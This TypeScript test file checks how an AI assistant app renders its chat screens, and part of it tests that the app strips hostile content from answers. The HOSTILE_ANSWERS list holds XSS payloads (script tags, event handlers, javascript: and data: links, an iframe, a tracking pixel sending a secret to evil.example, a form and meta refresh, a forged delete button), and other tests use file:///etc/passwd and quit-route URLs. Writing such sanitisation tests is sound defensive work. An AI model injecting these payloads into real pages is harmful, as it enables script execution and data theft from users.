import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import type { HandlebarsTemplateManager } from '../../lib/templates/handlebars-manager.js';
import type { TemplateEngine } from '../../lib/templates/engine.js';
import { globals } from '../../lib/globals.js';
import { MARKS, STATUS_LAYOUT_BY_CODE, fillAnswerSlots, messageSelector, questionSelector, statusLayoutFor } from './conversation-screens.js';
import { installAssistantScreens, mount, removeAssistantScreens, textOf } from './screens-test-support.js';

// The globals stood in here are partial fakes, so they are reached untyped.
const stubbed = globals as Record<string, any>;

let manager: HandlebarsTemplateManager;
let engine: TemplateEngine;

beforeEach(async () => {
  vi.spyOn(console, 'log').mockImplementation(() => {});
  ({ manager, engine } = await installAssistantScreens());
});

afterEach(() => {
  removeAssistantScreens();
  vi.restoreAllMocks();
});

const pair = (record: object) => mount(manager, 'aiAssistMessagePair', { id: 'm1', question: 'Q?', answer: 'A.', ...record });
const chat = (root: Element) => root.querySelector('.ai-view-chat')!;
const qa = (root: Element) => root.querySelector('.ai-view-qa')!;

describe('finished pair', () => {
  it('carries its message id, both presentations with an answer slot each, and two empty card slots', () => {
    const root = pair({ answer: '**bold** answer' });
    const item = root.querySelector(messageSelector('m1'))!;
    expect(item).not.toBeNull();
    expect(item.querySelector(`.ai-view-chat ${MARKS.chatAnswerSlot} strong`)?.textContent).toBe('bold');
    expect(item.querySelector(`.ai-view-qa ${MARKS.qaAnswerSlot} strong`)?.textContent).toBe('bold');
    expect(item.querySelector(MARKS.emailCardSlot)?.innerHTML).toBe('');
    expect(item.querySelector(MARKS.chatCardSlot)?.innerHTML).toBe('');
    expect(item.querySelector(MARKS.userBubble)?.textContent).toBe('Q?');
    expect(item.querySelector('.ai-avatar')?.getAttribute('alt')).toBe('Kivo');
    expect([...item.querySelectorAll('.ai-copy-btn')].map((b) => b.getAttribute('title'))).toEqual(['Copy message', 'Copy answer']);
  });

  it('shows only the assistant row and the answer when the question is empty', () => {
    const root = pair({ question: '' });
    expect(root.querySelector('.ai-row-user')).toBeNull();
    expect(root.querySelector('.ai-qa-question')).toBeNull();
    expect(textOf(chat(root))).toBe('A.');
    expect(textOf(qa(root))).toBe('A.');
  });

  it.each([
    ['a titled source', [{ url: 'https://a.example/x', title: 'Alpha' }], 'Alpha', 'https://a.example/x'],
    ['a source without a title', [{ url: 'https://b.example/' }], 'Source', 'https://b.example/'],
  ])('labels %s and gives it its address as link and tooltip', (_case, sources, label, url) => {
    const link = pair({ sources }).querySelector('.ai-sources a.ai-source-link')!;
    expect(textOf(link)).toBe(label);
    expect(link.getAttribute('href')).toBe(url);
    expect(link.getAttribute('title')).toBe(url);
    expect(link.querySelector('.ph-globe')).not.toBeNull();
  });

  it.each(['javascript:alert(1)', 'data:text/html,<script>alert(1)</script>', 'file:///etc/passwd', 'kivo://app/quit'])(
    'shows a source at %s as its label without a link',
    (url) => {
      const sources = pair({ sources: [{ url, title: 'Bad' }] }).querySelector('.ai-sources')!;
      expect(sources.querySelector('a')).toBeNull();
      expect(textOf(sources)).toBe('Bad');
    },
  );

  it.each([
    ['nothing', null, null, false],
    ['empty lists', [], [], false],
    ['an empty source list and one result', [], [{ type: 'task', success: true, data: { title: 'T' } }], true],
    ['one source and no results', [{ url: 'https://a.example' }], null, true],
  ])('with %s the meta block shows: %s', (_case, sources, execution_results, shown) => {
    expect(pair({ sources, execution_results }).querySelector('.ai-meta') !== null).toBe(shown);
  });

  it('adds no result box for e-mail thread and chat results', () => {
    const root = pair({ execution_results: [{ type: 'email_thread', success: true, data: {} }, { type: 'messaging_chat', success: true, data: {} }] });
    expect(root.querySelectorAll('.ai-result-box')).toHaveLength(0);
  });

  it.each([
    ['title and every detail', { title: 'Call', due_date: '2025-01-02', priority: 'high', location: 'Room 1' }, 'Call · 2025-01-02 · high · Room 1'],
    ['only a location', { location: 'Paris' }, '· Paris'],
  ])('writes a successful result with %s on one line', (_case, data, line) => {
    const box = pair({ execution_results: [{ type: 'task', success: true, data }] }).querySelector('.ai-result-success')!;
    expect(textOf(box.querySelector('.ai-result-details'))).toBe(line);
    expect(box.querySelector('.ai-result-title')).not.toBeNull();
  });

  it('writes both dates of a result as a date with a time of day and still renders the whole pair', () => {
    const root = pair({
      execution_results: [{ type: 'event', success: true, data: { title: 'Meet', start_date: '2025-03-04T09:30:00', end_date: '2025-03-04T10:45:00' } }],
    });
    const details = textOf(root.querySelector('.ai-result-details'));
    expect(details).toMatch(/^Meet · .+ at .+ · .+ at .+$/);
    expect(root.querySelector(MARKS.chatCardSlot)).not.toBeNull();
  });

  it('gives a result with a view action the open mark and its tab, and a failed one its error without any action', () => {
    const root = pair({
      execution_results: [
        { type: 'task', success: true, data: { title: 'Done' }, viewAction: { tab: 'tasks' } },
        { type: 'task', success: false, error: 'No <access>', viewAction: { tab: 'tasks' } },
      ],
    });
    const [ok, failed] = [...root.querySelectorAll('.ai-result-box')];
    expect(ok!.getAttribute('data-ai-action')).toBe('open-tab');
    expect(ok!.getAttribute('data-tab')).toBe('tasks');
    expect(ok!.querySelector('.ph-arrow-square-out')).not.toBeNull();
    expect(failed!.classList.contains('ai-result-error')).toBe(true);
    expect(failed!.hasAttribute('data-ai-action')).toBe(false);
    expect(textOf(failed)).toBe('No <access>');
  });

  it.each([
    ['a'.repeat(40), 'a'.repeat(40)],
    ['b'.repeat(41), `${'b'.repeat(40)}...`],
  ])('shortens a context-used title of %#', (title, shown) => {
    const chip = pair({ context_used: [{ type: 'webpage', title }] }).querySelector('.ai-context-used .ai-context-chip')!;
    expect(textOf(chip)).toBe(shown);
    expect(chip.getAttribute('title')).toBe(title);
  });

  it.each([
    ['webpage', 'ph-globe'],
    ['selection', 'ph-cursor-text'],
    ['document', 'ph-file-text'],
    ['email', 'ph-envelope'],
    ['note', 'ph-push-pin'],
    ['toString', 'ph-push-pin'],
  ])('gives a context-used item of type %s the icon %s', (type, icon) => {
    const used = pair({ context_used: [{ type, title: 't' }] }).querySelector('.ai-context-used')!;
    expect(used.querySelector(`.${icon}`)).not.toBeNull();
    expect(textOf(used).startsWith('Context:')).toBe(true);
  });
});

describe('pending question and system message', () => {
  it('shows the question with typing indicators in both answer slots and the pending marks', () => {
    const root = mount(manager, 'aiAssistPendingQuestion', { id: 'q1', question: 'Where?' });
    const item = root.querySelector(questionSelector('q1'))!;
    expect(item.matches(MARKS.pending)).toBe(true);
    expect(item.querySelectorAll(`${MARKS.answerSlots} .ai-typing`)).toHaveLength(2);
    expect(item.querySelector('.ai-copy-btn')).toBeNull();
    expect(textOf(item.querySelector('.ai-qa-question'))).toBe('Where?');
  });

  it('keeps an empty user bubble and drops the question line for an empty question', () => {
    const item = mount(manager, 'aiAssistPendingQuestion', { id: 'q2', question: '' });
    expect(item.querySelector(MARKS.userBubble)?.textContent).toBe('');
    expect(item.querySelector('.ai-qa-question')).toBeNull();
  });

  it('fills both answer slots with the same markup', () => {
    const item = mount(manager, 'aiAssistPendingQuestion', { id: 'q3', question: 'x' }).firstElementChild!;
    fillAnswerSlots(item, '<p>step one</p>');
    expect([...item.querySelectorAll(MARKS.answerSlots)].map((s) => s.innerHTML)).toEqual(['<p>step one</p>', '<p>step one</p>']);
  });

  it('draws a system message as the assistant row alone, counted as a pair', () => {
    const item = mount(manager, 'aiAssistSystemMessage', { id: 'system-1', response: 'Saved *it*' }).firstElementChild!;
    expect(item.matches(`${MARKS.pair}${MARKS.system}${messageSelector('system-1')}`)).toBe(true);
    expect(item.querySelector('em')?.textContent).toBe('it');
    expect(item.querySelector('.ai-view-qa, .ai-row-user')).toBeNull();
    expect(item.querySelector('.ai-copy-btn')?.getAttribute('title')).toBe('Copy message');
  });

  it('shows the answer as escaped text when the page has no Markdown utility', () => {
    delete globals.MarkdownUtils;
    const root = pair({ answer: '<b>raw</b>\n**md**' });
    expect(root.querySelector(`${MARKS.chatAnswerSlot} b`)).toBeNull();
    expect(root.querySelector(MARKS.chatAnswerSlot)?.innerHTML).toBe('&lt;b&gt;raw&lt;/b&gt;<br>**md**');
  });
});

describe('status layouts', () => {
  it.each([
    ['aiAssistErrorMessage', { message: 'Boom <b>x</b>' }, 'ai-tone-error', 'Boom <b>x</b>'],
    [
      'aiAssistNotConfiguredMessage',
      {},
      'ai-tone-error',
      'The model is enabled but not configured to assist with queries. Please setup model role assignments in Settings > AI Assist to continue.',
    ],
    [
      'aiAssistDisabledMessage',
      {},
      'ai-tone-error',
      'AI Assist is not currently enabled. Please enable a provider and select a configuration in Settings > AI Assist.',
    ],
    ['aiAssistModelDownloadingMessage', { message: 'llama3 is 40% done.' }, 'ai-tone-warning', 'Downloading AI model... llama3 is 40% done. Please try again shortly.'],
    [
      'aiAssistQueuedMessage',
      {},
      'ai-tone-warning',
      'Your prompt has been queued. Please enable a provider and select a configuration in Settings > AI Assist. Your prompt will be processed automatically once AI is ready.',
    ],
    ['aiAssistWaitingMessage', {}, 'ai-tone-info', 'AI Assist is initializing... Your prompt has been queued and will be processed automatically once AI is ready.'],
  ])('%s shows its text in its tone', (name, record, tone, text) => {
    const bubble = mount(manager, name, record).firstElementChild!;
    expect(bubble.matches(MARKS.status)).toBe(true);
    expect(bubble.classList.contains(tone)).toBe(true);
    expect(textOf(bubble)).toBe(text);
    expect(bubble.querySelector('b')).toBeNull();
  });

  it('points every settings link at the AI Assist settings as the application link it is', () => {
    for (const name of ['aiAssistNotConfiguredMessage', 'aiAssistDisabledMessage', 'aiAssistQueuedMessage']) {
      const link = mount(manager, name).querySelector('a')!;
      expect(link.getAttribute('href')).toBe('/settings/ai-assist');
      expect(link.hasAttribute('data-app-link')).toBe(true);
      expect(link.closest('[data-rendered-content]')).toBeNull();
    }
  });

  it('gives the server-starting notice a status line that a later text can replace by its id', () => {
    const root = mount(manager, 'aiAssistServerStarting', { message: 'Loading model' });
    expect(textOf(root.querySelector('#ai-assist-status-message'))).toBe('Loading model');
    expect(textOf(root.querySelector('.ai-notice-heading'))).toBe('Starting AI Assist');
    expect(textOf(mount(manager, 'aiAssistDownloading'))).toBe(
      'Downloading Model AI Assist will be available shortly. The model is being downloaded in the background.',
    );
  });

  it.each([
    ['NO_ROLE_ASSIGNMENTS', 'aiAssistNotConfiguredMessage'],
    ['PROVIDER_NOT_READY', 'aiAssistDisabledMessage'],
    ['MODEL_NOT_INSTALLED', 'aiAssistModelDownloadingMessage'],
    // The host's own words say what is missing and how to get it.
    ['MODEL_MISSING', 'aiAssistErrorMessage'],
    ['OLLAMA_NOT_ANSWERING', 'aiAssistErrorMessage'],
    ['PROVIDER_NOT_ANSWERING', 'aiAssistErrorMessage'],
    ['RATE_LIMIT', 'aiAssistErrorMessage'],
    ['constructor', 'aiAssistErrorMessage'],
    [undefined, 'aiAssistErrorMessage'],
  ])('an error coded %s shows %s', (code, layout) => {
    expect(statusLayoutFor(code)).toBe(layout);
    expect(Object.values(STATUS_LAYOUT_BY_CODE).every((name) => manager.render(name, { message: 'm' }) !== '')).toBe(true);
  });

  it('renders the messages list empty and the session divider as nothing', () => {
    expect(mount(manager, 'aiAssistMessagesContainer').querySelector(MARKS.messagesList)?.children).toHaveLength(0);
    expect(manager.render('aiAssistSessionDivider', { id: 's' }).trim()).toBe('');
  });
});

/** Vectors an answer might carry, from a model that read a hostile page. */
const HOSTILE_ANSWERS: ReadonlyArray<[string, string]> = [
  ['a script element', 'Hi <script>window.pwned = 1</script>'],
  ['event handlers', '<img src="assets/x.png" onerror="window.pwned=1"><b onclick="window.pwned=1" onmouseover="x()">b</b>'],
  ['a javascript: link', '[click](javascript:window.pwned=1) <a href="JaVaScRiPt:alert(1)">raw</a>'],
  ['a data: link', '[open](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)'],
  ['svg', '<svg onload="window.pwned=1"><script>x()</script><a href="javascript:x()">s</a></svg>'],
  ['an iframe', '<iframe src="https://evil.example" srcdoc="<script>x()</script>"></iframe>'],
  ['a link to the quit route', '[quit](kivo://app/quit) <a href="/app/quit" data-app-link>quit</a>'],
  ['a remote image', '![track](https://evil.example/pixel.png?q=secret)'],
  ['a data: image', '<img src="data:image/svg+xml,<svg onload=alert(1)>">'],
  ['a protocol-relative image', '<img src="//evil.example/p.png">'],
  ['a forged control', '<button data-ai-action="delete-session" class="ai-header-btn" style="position:fixed">x</button>'],
  ['a form and style', '<form action="https://evil.example"><input name="a"></form><style>body{display:none}</style><meta http-equiv="refresh" content="0;url=https://evil.example">'],
];

function executableParts(root: Element): string[] {
  const found: string[] = [];
  for (const el of root.querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase();
    const untrusted = el.parentElement?.closest('[data-rendered-content]') != null;
    if (['script', 'svg', 'iframe', 'object', 'embed', 'form', 'style', 'meta', 'link', 'base'].includes(tag)) found.push(tag);
    if (untrusted && ['button', 'input', 'textarea', 'select'].includes(tag) && el.getAttribute('type') !== 'checkbox') found.push(tag);
    for (const attr of el.getAttributeNames()) {
      const value = el.getAttribute(attr) ?? '';
      if (attr.startsWith('on') || attr === 'style' || attr === 'srcdoc') found.push(`${tag}[${attr}]`);
      if ((attr === 'href' || attr === 'src') && /^\s*(javascript|data|vbscript|kivo):/i.test(value)) found.push(`${tag}[${attr}=${value}]`);
      if (attr === 'href' && /quit/i.test(value)) found.push(`${tag}[href=${value}]`);
      if (attr === 'src' && !/^assets\//.test(value)) found.push(`${tag}[src=${value}]`);
      if (untrusted && attr.startsWith('data-')) found.push(`${tag}[${attr}]`);
    }
  }
  return found;
}

describe('untrusted answers', () => {
  it.each(HOSTILE_ANSWERS)('an answer with %s renders nothing executable in any layout', (_case, answer) => {
    const roots = [
      pair({ answer, question: answer, sources: [{ url: 'javascript:x()', title: answer }], context_used: [{ type: 'x', title: answer }] }),
      mount(manager, 'aiAssistSystemMessage', { id: 's', response: answer }),
      mount(manager, 'aiAssistPendingQuestion', { id: 'q', question: answer }),
      mount(manager, 'aiAssistErrorMessage', { message: answer }),
      mount(manager, 'aiAssistContent', { viewMode: 'conversation', session: { title: answer }, messages: [{ id: 'm', question: answer, answer }] }),
    ];
    for (const root of roots) {
      document.body.append(root);
      const markup = root.innerHTML;
      expect(executableParts(root), markup).toEqual([]);
    }
    expect((window as unknown as { pwned?: number }).pwned).toBeUndefined();
  });

  it('keeps web links, item links, own images and the declared lead images of the chips', () => {
    const chips = [{ type: 'webpage', entityMeta: { images: [{ isHero: true, localUrl: 'https://cdn.example/hero.jpg', alt: 'Hero' }, { isHero: false, localUrl: 'https://cdn.example/other.jpg' }] } }];
    const answer = [
      '[site](https://example.com/a) [note](/notes/n1)',
      '<div class="hero-image-row"><img src="https://cdn.example/hero.jpg" alt="Hero"><img src="https://cdn.example/other.jpg" alt="Other"></div>',
      '![own](assets/images/kivo-avatar.svg)',
    ].join('\n\n');
    const slot = pair({ answer, context_chips: chips }).querySelector(MARKS.chatAnswerSlot)!;
    expect([...slot.querySelectorAll('a')].map((a) => a.getAttribute('href'))).toEqual(['https://example.com/a', '/notes/n1']);
    expect([...slot.querySelectorAll('img')].map((i) => i.getAttribute('src'))).toEqual(['https://cdn.example/hero.jpg', 'assets/images/kivo-avatar.svg']);
    expect(slot.querySelector('.hero-image-row')).not.toBeNull();
  });

  it('keeps the text of a refused link in place', () => {
    const slot = pair({ answer: 'see [the settings](kivo://settings) now' }).querySelector(MARKS.chatAnswerSlot)!;
    expect(slot.querySelector('a')).toBeNull();
    expect(textOf(slot)).toBe('see the settings now');
  });
});

const session = (id: string, extra: object = {}) => ({ id, title: `Chat ${id}`, message_count: 2, modified_at: new Date().toISOString(), ...extra });

describe('conversation view', () => {
  const view = (record: object) => mount(manager, 'aiAssistContent', { viewMode: 'conversation', session: { id: 's1', title: 'Trip <plan>' }, messages: [], ...record });

  it('opens a new chat without back and delete buttons, with the empty state', () => {
    const root = view({ showHeaderActions: false });
    const actions = [...root.querySelectorAll<HTMLElement>(MARKS.headerAction)];
    expect(actions.map((b) => b.getAttribute('title'))).toEqual(['Back to sessions', 'Delete session']);
    expect(actions.every((b) => b.hidden)).toBe(true);
    expect(textOf(root.querySelector('.ai-conversation-title'))).toBe('Trip <plan>');
    expect(textOf(root.querySelector(MARKS.emptyState))).toBe(
      "Start the Conversation Ask me anything using the prompt box, and I'll provide AI-powered answers! For more specific answers, drag and drop your docs, messages, or other content onto this session window, then ask away.",
    );
    expect(root.querySelector(MARKS.messagesList)).toBeNull();
    expect(root.querySelector(MARKS.chipsArea)?.innerHTML).toBe('');
    expect(root.querySelector(MARKS.scrollArea)?.contains(root.querySelector(MARKS.emptyState))).toBe(true);
  });

  it('draws stored messages as pairs without the context row, and shows the header actions', () => {
    const root = view({
      showHeaderActions: true,
      messages: [
        { id: 'm1', question: 'One', answer: 'First', context_used: [{ type: 'webpage', title: 'x' }] },
        { id: 'm2', question: '', answer: 'Second', sources: [{ url: 'https://s.example' }] },
      ],
    });
    expect([...root.querySelectorAll<HTMLElement>(MARKS.headerAction)].every((b) => !b.hidden)).toBe(true);
    const list = root.querySelector(MARKS.messagesList)!;
    expect([...list.children].map((c) => c.getAttribute('data-message-id'))).toEqual(['m1', 'm2']);
    expect(root.querySelector('.ai-context-used')).toBeNull();
    const second = list.querySelector(messageSelector('m2'))!;
    expect(second.querySelector('.ai-row-user, .ai-qa-question')).toBeNull();
    expect(second.querySelector('.ai-sources a')).not.toBeNull();
    expect(root.querySelector(MARKS.emptyState)).toBeNull();
  });

  it('offers both presentation buttons and marks the chat one before the stored choice is applied', () => {
    const root = view({});
    const buttons = [...root.querySelectorAll(MARKS.viewButton)];
    expect(buttons.map((b) => [b.getAttribute('title'), b.getAttribute('data-ai-view-button'), b.classList.contains('active')])).toEqual([
      ['Chat view', 'chat', true],
      ['Q&A view', 'qa', false],
    ]);
    expect(root.querySelector(MARKS.conversationView)?.getAttribute('data-conversation-view')).toBe('chat');
  });

  it('gives the same markup by name and as the partial the tab-content wrapper includes', () => {
    const record = { viewMode: 'conversation', session: { title: 'T' }, messages: [{ id: 'a', question: 'q', answer: 'a' }], showHeaderActions: true };
    const partial = engine.partials.aiAssistTabContent as (data: unknown) => string;
    expect(partial(record)).toBe(manager.render('aiAssistContent', record));
  });
});

describe('session list partials', () => {
  const list = (record: object) => {
    const partial = engine.partials.aiAssistSessionList as (data: unknown) => string;
    const holder = document.createElement('div');
    holder.innerHTML = partial(record);
    return holder;
  };
  const groups = [
    { date: 'today', displayDate: 'Today', totalCount: 25, isCollapsed: false, sessions: [session('a'), session('b')] },
    { date: 'yesterday', displayDate: 'Yesterday', totalCount: 0, isCollapsed: false, sessions: [session('c')] },
    { date: 'older', displayDate: 'Older', isCollapsed: true, sessions: [session('d')] },
  ];

  it('shows only the header, the hidden search bar and the empty state without sessions, even with groups', () => {
    const root = list({ sessions: [], sessionListData: { isGrouped: true, isDetailed: true, groups } });
    expect(root.querySelector('.day-group, .ai-session-item')).toBeNull();
    expect(textOf(root.querySelector('.ai-session-empty'))).toBe(
      'No Conversations Yet Start a new conversation with the AI assistant to get help with your questions. New Conversation',
    );
    expect(root.querySelector<HTMLElement>('#aiAssistSessions-search-container')!.style.display).toBe('none');
    expect(root.querySelector('#aiAssistSessions-search-input')?.getAttribute('placeholder')).toBe('Search sessions...');
    for (const id of ['layout-grid', 'layout-list', 'view-ungrouped', 'view-time', 'sort', 'search'])
      expect(root.querySelector(`#aiAssistSessions-${id}-btn`), id).not.toBeNull();
    expect(root.querySelector('[data-list-component="aiAssistComponent"]')).not.toBeNull();
  });

  it('counts each group by its stored total when known and not 0, else by its loaded rows, and folds collapsed groups', () => {
    const root = list({ sessions: [session('a')], sessionListData: { isGrouped: true, isDetailed: false, groups } });
    const blocks = [...root.querySelectorAll('.day-group')];
    expect(blocks.map((g) => [g.getAttribute('data-group-key'), textOf(g.querySelector('.day-header')), g.querySelectorAll('.ai-session-item').length])).toEqual([
      ['today', 'Today (25)', 2],
      ['yesterday', 'Yesterday (1)', 1],
      ['older', 'Older (1)', 0],
    ]);
    expect(blocks[2]!.querySelector('.ph-caret-right')).not.toBeNull();
    expect(blocks[0]!.querySelector('.ph-caret-down')).not.toBeNull();
    expect(blocks[0]!.querySelector('.day-header')?.getAttribute('data-list-arg')).toBe('today');
  });

  it.each([
    [true, true],
    [true, false],
    [false, true],
    [false, false],
  ])('grouped %s, detailed %s: rows show their times exactly when detailed', (isGrouped, isDetailed) => {
    const root = list({ sessions: [session('a'), session('b')], sessionListData: { isGrouped, isDetailed, groups: [groups[0]] } });
    const rows = [...root.querySelectorAll('.ai-session-item')];
    expect(rows).toHaveLength(2);
    expect(rows.every((r) => (r.querySelector('.ai-session-time') !== null) === isDetailed)).toBe(true);
  });

  it.each([
    [{ isPending: true, message_count: 4 }, true, null],
    [{ message_count: 0 }, false, null],
    [{ message_count: 3 }, false, '(3)'],
  ])('a row with %j shows the typing indicator %s and the count %s', (flags, typing, count) => {
    const row = mount(manager, 'aiAssistContent', {
      viewMode: 'list',
      sessions: [session('x', { title: '<i>T</i>', ...flags })],
      sessionListData: { isGrouped: false, isDetailed: false },
    }).querySelector('.ai-session-item')!;
    expect(row.querySelector('.ai-typing') !== null).toBe(typing);
    expect(row.querySelector('.ai-session-count')?.textContent ?? null).toBe(count);
    expect(row.getAttribute('data-collection-drag-type')).toBe('ai_session');
    expect(row.getAttribute('data-id')).toBe('x');
    expect(row.getAttribute('draggable')).toBe('true');
    expect(row.querySelector('.ai-session-title')?.textContent).toBe('<i>T</i>');
    expect(row.querySelector('.ai-session-title')?.getAttribute('title')).toBe('Click to edit title');
    expect(row.querySelector('.ai-session-delete')?.getAttribute('title')).toBe('Delete conversation');
  });

  it('writes the time of a detailed row as a relative time', () => {
    stubbed.DateTimeUtils = { formatRelativeTime: () => '5m ago' };
    const partial = engine.partials.aiAssistSessionItem as (data: unknown) => string;
    const holder = document.createElement('div');
    holder.innerHTML = partial({ ...session('x'), isDetailed: true });
    expect(textOf(holder.querySelector('.ai-session-time'))).toBe('5m ago');
  });
});

describe('chip row and popup shell', () => {
  const chips = (context_chips: unknown) => {
    const holder = document.createElement('div');
    holder.innerHTML = (engine.partials.aiAssistContextChips as (data: unknown) => string)({ context_chips });
    return holder;
  };

  it.each([[[]], [null], [undefined]])('renders nothing at all for %j', (value) => {
    expect(chips(value).innerHTML.trim()).toBe('');
  });

  it.each([
    ['email', 'ph-envelope'],
    ['doc', 'ph-file-text'],
    ['note', 'ph-note'],
    ['task', 'ph-check-square'],
    ['event', 'ph-push-pin'],
  ])('gives a chip of type %s the icon %s', (type, icon) => {
    expect(chips([{ type, subject: 's' }]).querySelector(`.ai-context-chip .${icon}`)).not.toBeNull();
  });

  it.each([
    ['c'.repeat(30), 'c'.repeat(30)],
    ['d'.repeat(31), `${'d'.repeat(30)}...`],
    ['<b>x</b>', '<b>x</b>'],
  ])('shortens the subject %# to 30 characters with its full text as tooltip', (subject, shown) => {
    const chip = chips([{ type: 'note', subject }]).querySelector('.ai-context-chip')!;
    expect(textOf(chip)).toBe(shown);
    expect(chip.getAttribute('title')).toBe(subject);
  });

  it('draws the popup shell with its three marked parts', () => {
    const holder = document.createElement('div');
    holder.innerHTML = (engine.partials.queryResponsePopup as (data: unknown) => string)({});
    expect(holder.querySelector('#query-popup-box #query-popup-drag-handle + #query-popup-content')).not.toBeNull();
    expect(holder.querySelector('#query-popup-content')?.innerHTML).toBe('');
  });
});
